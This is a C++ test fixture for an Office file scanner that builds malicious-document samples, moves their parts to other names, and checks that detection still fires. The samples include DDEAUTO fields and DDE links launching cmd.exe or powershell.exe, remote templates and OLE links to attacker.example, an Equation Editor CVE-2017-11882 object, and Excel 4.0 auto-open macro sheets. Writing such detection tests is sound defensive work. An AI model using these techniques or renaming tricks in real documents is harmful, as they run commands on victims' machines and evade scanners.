// Packages that carry a threat without macro code, or in an Excel 4.0 macro
// sheet, each with one part moved to a name other than the usual one and
// reached the way Office and LibreOffice reach it: through the package's
// relationships, the main part's relationships, or its content type. Every
// row carries the verdict of its plain package; moving a part must not
// change it. LibreOffice opens each moved package (and imports its macro
// sheet, or keeps its DDE field) as it does the plain one.
#pragma once

#include <algorithm>
#include <string>
#include <vector>

#include "tests/cfb_builder.h"
#include "tests/package_tricks.h"

namespace sifter::testing {

namespace movedetail {

using trickdetail::contentTypes;
using trickdetail::decl;
using trickdetail::overrideOf;
using trickdetail::relationship;
using trickdetail::relationships;
using trickdetail::rename;
using trickdetail::replaceIn;
using trickdetail::text;
using P = std::vector<ZipPart>;

inline std::string officeRel(const std::string& type) {
  return "http://schemas.openxmlformats.org/officeDocument/2006/relationships/" + type;
}
inline const char* wordMain() { return "application/vnd.openxmlformats-officedocument.wordprocessingml.document.main+xml"; }
inline const char* workbookMain() { return "application/vnd.ms-excel.sheet.macroEnabled.main+xml"; }
inline const char* macroSheetType() { return "application/vnd.ms-excel.macrosheet+xml"; }
inline const char* worksheetType() {
  return "application/vnd.openxmlformats-officedocument.spreadsheetml.worksheet+xml";
}
inline std::string externalRel(const std::string& id, const std::string& type, const std::string& target) {
  return "<Relationship Id=\"" + id + "\" Type=\"" + type + "\" Target=\"" + target + "\" TargetMode=\"External\"/>";
}

inline std::string wordDocument(const std::string& body) {
  return decl() + std::string("<w:document xmlns:w=\"http://schemas.openxmlformats.org/wordprocessingml/2006/main\">"
                              "<w:body><w:p><w:r><w:t>Quarterly figures</w:t></w:r></w:p>") +
         body + "</w:body></w:document>";
}

// A Word package without macros: its document part, the package's
// relationship to it, and `more` parts.
inline P wordPackage(const std::string& body, const std::string& overrides, P more) {
  P parts = {{"[Content_Types].xml", text(contentTypes(overrideOf("/word/document.xml", wordMain()) + overrides))},
             {"_rels/.rels", text(relationships(relationship("rId1", officeRel("officeDocument"), "word/document.xml")))},
             {"word/document.xml", text(wordDocument(body))}};
  for (ZipPart& p : more) parts.push_back(std::move(p));
  return parts;
}

// A field that starts a program when the document opens.
inline P ddeFieldDocument() {
  return wordPackage(
      "<w:p><w:r><w:fldChar w:fldCharType=\"begin\"/></w:r><w:r><w:instrText xml:space=\"preserve\"> DDEAUTO "
      "c:\\\\windows\\\\system32\\\\cmd.exe \"/k calc.exe\" </w:instrText></w:r><w:r><w:fldChar "
      "w:fldCharType=\"separate\"/></w:r><w:r><w:t>result</w:t></w:r><w:r><w:fldChar w:fldCharType=\"end\"/></w:r></w:p>",
      "", {});
}

// A template fetched from the web when the document opens, named by the
// settings part.
inline P remoteTemplateDocument() {
  return wordPackage(
      "",
      overrideOf("/word/settings.xml", "application/vnd.openxmlformats-officedocument.wordprocessingml.settings+xml"),
      {{"word/_rels/document.xml.rels", text(relationships(relationship("rId3", officeRel("settings"), "settings.xml")))},
       {"word/settings.xml",
        text(decl() + std::string("<w:settings xmlns:w=\"http://schemas.openxmlformats.org/wordprocessingml/2006/main\" "
                                  "xmlns:r=\"http://schemas.openxmlformats.org/officeDocument/2006/relationships\">"
                                  "<w:attachedTemplate r:id=\"rId1\"/></w:settings>"))},
       {"word/_rels/settings.xml.rels",
        text(relationships(externalRel("rId1", officeRel("attachedTemplate"), "http://attacker.example/t.dotm")))}});
}

// An OLE object of the document linked to a web address.
inline P oleLinkDocument() {
  return wordPackage("", "",
                     {{"word/_rels/document.xml.rels",
                       text(relationships(externalRel("rId5", officeRel("oleObject"), "http://attacker.example/p.doc")))}});
}

// An embedded Equation Editor 3.0 object: a compound file whose root entry
// carries the editor's class.
inline P equationObjectDocument() {
  CfbLayout layout;
  Bytes object = BuildCfb(CfbNode::Storage("Root Entry", {CfbNode::Stream("Equation Native", Bytes(4096, 0x11))}), {},
                          &layout);
  const uint8_t clsid[16] = {0x02, 0xCE, 0x02, 0x00, 0x00, 0x00, 0x00, 0x00,
                             0xC0, 0x00, 0x00, 0x00, 0x00, 0x00, 0x00, 0x46};
  std::copy(clsid, clsid + 16, object.begin() + layout.EntryOffset(0) + 80);
  P parts = wordPackage("", "", {{"word/_rels/document.xml.rels",
                                  text(relationships(relationship("rId7", officeRel("oleObject"),
                                                                  "embeddings/oleObject1.bin")))},
                                 {"word/embeddings/oleObject1.bin", object}});
  replaceIn(parts, "[Content_Types].xml", "</Types>",
            "<Default Extension=\"bin\" ContentType=\"application/vnd.openxmlformats-officedocument.oleObject\"/></Types>");
  return parts;
}

// The main part and its relationships moved from word/document.xml to
// wd/main.xml.
inline void moveWordMain(P& p) {
  for (ZipPart& part : p) {
    if (part.name == "word/document.xml") part.name = "wd/main.xml";
    else if (part.name == "word/_rels/document.xml.rels") part.name = "wd/_rels/main.xml.rels";
    else if (part.name.compare(0, 5, "word/") == 0) part.name = "wd/" + part.name.substr(5);
  }
  replaceIn(p, "[Content_Types].xml", "\"/word/document.xml\"", "\"/wd/main.xml\"");
  replaceIn(p, "[Content_Types].xml", "\"/word/", "\"/wd/");
  replaceIn(p, "_rels/.rels", "\"word/document.xml\"", "\"wd/main.xml\"");
}

inline const char* spreadsheetNs() { return "xmlns=\"http://schemas.openxmlformats.org/spreadsheetml/2006/main\""; }

inline std::string worksheet() {
  return decl() + std::string("<worksheet ") + spreadsheetNs() +
         "><sheetData><row r=\"1\"><c r=\"A1\" t=\"inlineStr\"><is><t>Quarterly figures</t></is></c></row>"
         "</sheetData></worksheet>";
}

// A workbook of a worksheet and an Excel 4.0 macro sheet: hidden and
// started by an Auto_Open name (the macro-sheet detector's hit), or visible
// with the auto_open procedure named in its text only (the heuristic's, on
// the macro sheets' text).
inline P macroSheetWorkbook(bool autoOpenName) {
  const std::string workbook =
      decl() + std::string("<workbook ") + spreadsheetNs() +
      " xmlns:r=\"http://schemas.openxmlformats.org/officeDocument/2006/relationships\"><sheets>"
      "<sheet name=\"Sheet1\" sheetId=\"1\" r:id=\"rId2\"/><sheet name=\"Macro1\" sheetId=\"2\"" +
      (autoOpenName ? " state=\"hidden\"" : "") + " r:id=\"rId1\"/></sheets>" +
      (autoOpenName ? "<definedNames><definedName name=\"_xlnm.Auto_Open\">Macro1!$A$1</definedName></definedNames>" : "") +
      "</workbook>";
  const std::string sheet =
      decl() + std::string("<xm:macrosheet xmlns:xm=\"http://schemas.microsoft.com/office/excel/2006/main\" ") +
      spreadsheetNs() + "><sheetData><row r=\"1\"><c r=\"A1\" t=\"str\"><f>EXEC(\"calc.exe\")</f></c></row>" +
      (autoOpenName ? "" : "<row r=\"2\"><c r=\"A2\" t=\"str\"><f>RUN(auto_open())</f></c></row>") +
      "<row r=\"3\"><c r=\"A3\" t=\"b\"><f>HALT()</f></c></row></sheetData></xm:macrosheet>";
  return {{"[Content_Types].xml",
           text(contentTypes(overrideOf("/xl/workbook.xml", workbookMain()) +
                             overrideOf("/xl/macrosheets/sheet1.xml", macroSheetType()) +
                             overrideOf("/xl/worksheets/sheet1.xml", worksheetType())))},
          {"_rels/.rels", text(relationships(relationship("rId1", officeRel("officeDocument"), "xl/workbook.xml")))},
          {"xl/workbook.xml", text(workbook)},
          {"xl/_rels/workbook.xml.rels",
           text(relationships(
               relationship("rId1", "http://schemas.microsoft.com/office/2006/relationships/xlMacrosheet",
                            "macrosheets/sheet1.xml") +
               relationship("rId2", officeRel("worksheet"), "worksheets/sheet1.xml")))},
          {"xl/macrosheets/sheet1.xml", text(sheet)},
          {"xl/worksheets/sheet1.xml", text(worksheet())}};
}

// A DDE link to a command, in an external link of a workbook.
inline P ddeLinkWorkbook() {
  return {{"[Content_Types].xml",
           text(contentTypes(
               overrideOf("/xl/workbook.xml", "application/vnd.openxmlformats-officedocument.spreadsheetml.sheet.main+xml") +
               overrideOf("/xl/externalLinks/externalLink1.xml",
                          "application/vnd.openxmlformats-officedocument.spreadsheetml.externalLink+xml") +
               overrideOf("/xl/worksheets/sheet1.xml", worksheetType())))},
          {"_rels/.rels", text(relationships(relationship("rId1", officeRel("officeDocument"), "xl/workbook.xml")))},
          {"xl/workbook.xml",
           text(decl() + std::string("<workbook ") + spreadsheetNs() +
                " xmlns:r=\"http://schemas.openxmlformats.org/officeDocument/2006/relationships\"><sheets>"
                "<sheet name=\"Sheet1\" sheetId=\"1\" r:id=\"rId2\"/></sheets><externalReferences>"
                "<externalReference r:id=\"rId3\"/></externalReferences></workbook>")},
          {"xl/_rels/workbook.xml.rels",
           text(relationships(relationship("rId2", officeRel("worksheet"), "worksheets/sheet1.xml") +
                              relationship("rId3", officeRel("externalLink"), "externalLinks/externalLink1.xml")))},
          {"xl/externalLinks/externalLink1.xml",
           text(decl() + std::string("<externalLink ") + spreadsheetNs() +
                "><ddeLink ddeService=\"powershell.exe\" ddeTopic=\"-nop -c calc.exe\"><ddeItems>"
                "<ddeItem name=\"A0\" advise=\"1\"/></ddeItems></ddeLink></externalLink>")},
          {"xl/worksheets/sheet1.xml", text(worksheet())}};
}

// The macro sheet moved to `to` (in xl/), typed by an override of
// `contentType` and related from the workbook with `relType`.
inline void moveMacroSheet(P& p, const std::string& to, const std::string& contentType, const std::string& relType) {
  rename(p, "xl/macrosheets/sheet1.xml", "xl/" + to);
  replaceIn(p, "[Content_Types].xml", overrideOf("/xl/macrosheets/sheet1.xml", macroSheetType()),
            overrideOf("/xl/" + to, contentType));
  replaceIn(p, "xl/_rels/workbook.xml.rels", "\"macrosheets/sheet1.xml\"", "\"" + to + "\"");
  replaceIn(p, "xl/_rels/workbook.xml.rels", "relationships/xlMacrosheet", "relationships/" + relType);
}

struct Family {
  const char* what;
  std::function<P()> plain;
  std::string extension;
  std::string virusName;
  // What LibreOffice's flat document of every row of the family holds.
  std::string libreOfficeShows;
  std::vector<trickdetail::NamedTrick> tricks;
};

inline const char* kOpened = "Quarterly figures";
inline const char* kMacroSheetImported = "of:=exec(&quot;calc.exe&quot;)";

inline std::vector<Family> families() {
  const std::string heuristic = ext_scan_clean::HeuristicVirusName();
  const trickdetail::NamedTrick plain = {"plain", [](P&) {}};
  const trickdetail::NamedTrick movedWordMain = {"main part in another folder at another name", moveWordMain};
  const trickdetail::NamedTrick movedWorkbook = {"workbook part at another name", [](P& p) {
                                                   rename(p, "xl/workbook.xml", "xl/book.xml");
                                                   rename(p, "xl/_rels/workbook.xml.rels", "xl/_rels/book.xml.rels");
                                                   replaceIn(p, "[Content_Types].xml", "\"/xl/workbook.xml\"",
                                                             "\"/xl/book.xml\"");
                                                   replaceIn(p, "_rels/.rels", "\"xl/workbook.xml\"", "\"xl/book.xml\"");
                                                 }};
  const trickdetail::NamedTrick movedSheet = {
      "macro sheet among the worksheets, typed by its override and relationship",
      [](P& p) { moveMacroSheet(p, "worksheets/m1.xml", macroSheetType(), "xlMacrosheet"); }};
  const std::vector<trickdetail::NamedTrick> sheetTricks = {
      plain,
      movedWorkbook,
      movedSheet,
      {"international macro sheet among the worksheets",
       [](P& p) {
         moveMacroSheet(p, "worksheets/m1.xml", "application/vnd.ms-excel.intlmacrosheet+xml", "xlIntlMacrosheet");
       }},
      {"macro sheet typed by its extension's default",
       [](P& p) {
         moveMacroSheet(p, "worksheets/m1.xlm", macroSheetType(), "xlMacrosheet");
         replaceIn(p, "[Content_Types].xml", overrideOf("/xl/worksheets/m1.xlm", macroSheetType()),
                   "<Default Extension=\"xlm\" ContentType=\"" + std::string(macroSheetType()) + "\"/>");
       }},
      {"macro sheet related by an absolute target",
       [](P& p) {
         replaceIn(p, "xl/_rels/workbook.xml.rels", "\"macrosheets/sheet1.xml\"", "\"/xl/macrosheets/sheet1.xml\"");
       }},
  };
  return {
      {"DDE field", ddeFieldDocument, ".docx", "MSWord.DDEAuto.a", "DDEAUTO c:", {plain, movedWordMain}},
      {"remote template",
       remoteTemplateDocument,
       ".docx",
       "MSWord.TemplateInjection.a",
       kOpened,
       {plain, movedWordMain,
        {"settings at another name",
         [](P& p) {
           rename(p, "word/settings.xml", "word/conf.xml");
           rename(p, "word/_rels/settings.xml.rels", "word/_rels/conf.xml.rels");
           replaceIn(p, "[Content_Types].xml", "\"/word/settings.xml\"", "\"/word/conf.xml\"");
           replaceIn(p, "word/_rels/document.xml.rels", "\"settings.xml\"", "\"conf.xml\"");
         }}}},
      {"OLE link", oleLinkDocument, ".docx", "MSOffice.RemoteOLELink.gen", kOpened, {plain, movedWordMain}},
      {"Equation Editor object", equationObjectDocument, ".docx", "MSOffice.CVE-2017-11882", kOpened, {plain, movedWordMain}},
      {"auto-run macro sheet", [] { return macroSheetWorkbook(true); }, ".xlsm", heuristic, kMacroSheetImported,
       sheetTricks},
      {"macro sheet naming auto_open", [] { return macroSheetWorkbook(false); }, ".xlsm", heuristic,
       kMacroSheetImported, {plain, movedSheet}},
      {"DDE link",
       ddeLinkWorkbook,
       ".xlsx",
       "MSExcel.DDEShell.a",
       kOpened,
       {plain,
        {"external link at another name", [](P& p) {
           rename(p, "xl/externalLinks/externalLink1.xml", "xl/links/l1.xml");
           replaceIn(p, "[Content_Types].xml", "\"/xl/externalLinks/externalLink1.xml\"", "\"/xl/links/l1.xml\"");
           replaceIn(p, "xl/_rels/workbook.xml.rels", "\"externalLinks/externalLink1.xml\"", "\"links/l1.xml\"");
         }}}},
  };
}

}  // namespace movedetail

struct MovedPartRow : PackageTrickRow {
  // What LibreOffice's flat document of it holds (the field, the imported
  // macro sheet, or the document's text).
  std::string libreOfficeShows;
  // The family's name ("auto-run macro sheet").
  std::string family;
};

// Every family crossed with its moves (the first row of each is the plain
// package), with the verdicts of the shipped rules and the heuristic on.
inline std::vector<MovedPartRow> MovedPartTrickRows() {
  std::vector<MovedPartRow> rows;
  int n = 0;
  for (const movedetail::Family& f : movedetail::families()) {
    for (const trickdetail::NamedTrick& t : f.tricks) {
      const std::function<movedetail::P()> plain = f.plain;
      const trickdetail::Trick apply = t.apply;
      MovedPartRow row;
      row.name = std::string(f.what) + ": " + t.name;
      row.make = [plain, apply] {
        movedetail::P parts = plain();
        apply(parts);
        return trickdetail::zip(parts);
      };
      row.file = "moved" + std::to_string(++n) + f.extension;
      row.status = 2;
      row.virusName = f.virusName;
      row.libreOfficeShows = f.libreOfficeShows;
      row.family = f.what;
      rows.push_back(std::move(row));
    }
  }
  return rows;
}

}  // namespace sifter::testing
